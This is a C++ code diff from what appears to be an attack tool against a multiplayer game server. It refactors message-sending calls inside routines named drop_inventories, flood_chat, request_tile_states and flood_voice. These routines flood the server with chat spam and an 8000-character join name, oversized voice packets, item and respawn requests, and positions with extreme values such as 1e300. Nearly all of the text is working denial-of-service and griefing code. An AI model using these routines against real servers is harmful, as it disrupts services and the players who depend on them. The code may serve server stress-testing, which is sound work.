@@ -232,7 +232,7 @@ struct raw_client final : mm_packet_carrier
             added_vehicle = added.edit_grid_id;
             if (bytes_per_ms > 0)
                 request([&](c_request_list& requests)
-                        { record_sender<c_client_to_server_request_get_vehicle_data>()(requests, added.vehicle_id); });
+                        { send_record<c_client_to_server_request_get_vehicle_data>(requests, added.vehicle_id); });
         }
     }
 
@@ -466,12 +466,12 @@ void drop_inventories(attack_run& run)
     {
         for (int round = 0; round < 100; ++round)
         {
-            record_sender<c_client_to_server_request_sync_character_health>()(requests, client.character_id, true, 0,
-                                                                              100, 1, 0);
+            send_record<c_client_to_server_request_sync_character_health>(requests, client.character_id, true, 0, 100,
+                                                                          1, 0);
             for (int32_t slot = 1; slot <= 8; ++slot)
-                record_sender<c_client_to_server_request_sync_item_slot>()(
+                send_record<c_client_to_server_request_sync_item_slot>(
                     requests, slot, c_item_data{.item = c_item_data::inventory_equipment_strobe_light});
-            record_sender<c_client_to_server_request_respawn_player>()(requests);
+            send_record<c_client_to_server_request_respawn_player>(requests);
         }
     };
     if (client.join())
@@ -484,7 +484,7 @@ void flood_chat(attack_run& run)
     const auto fill = [](c_request_list& requests)
     {
         for (int i = 0; i < 64; ++i)
-            queue_send_chat_message(requests, "x");
+            send_record<c_client_to_server_request_send_chat_message>(requests, "x");
     };
     if (client.join(std::string(8000, 'n')))
         run.repeat(client, 16, [&] { client.request(fill); });
@@ -499,10 +499,9 @@ void request_tile_states(attack_run& run)
     const auto fill = [](c_request_list& requests)
     {
         for (const mm_vec3d& position : {mm_vec3d{1e300, 0, 0}, mm_vec3d{127600, 0, 0}, mm_vec3d{0, 0, -5e8}})
-            record_sender<c_client_to_server_request_set_authoritative_transform>()(requests, position, position, 0u,
-                                                                                    0u);
+            send_record<c_client_to_server_request_set_authoritative_transform>(requests, position, position, 0u, 0u);
         for (uint32_t i = 0; i < requests_per_message; ++i)
-            record_sender<c_client_to_server_request_update_tile_state>()(requests, 90, 90);
+            send_record<c_client_to_server_request_update_tile_state>(requests, 90, 90);
     };
     if (client.join())
         run.repeat(client, interval_ms, [&] { client.request(fill); });
@@ -514,7 +513,7 @@ void flood_voice(attack_run& run, bool acknowledges_only_pings)
     mm_buffer voice;
     voice.resize(14000);
     const auto fill = [&](c_request_list& requests)
-    { record_sender<c_client_to_server_request_send_voice_message>()(requests, voice, 0); };
+    { send_record<c_client_to_server_request_send_voice_message>(requests, voice, 0); };
     if (!client.join())
         return;
     client.acknowledges_only_pings = acknowledges_only_pings;
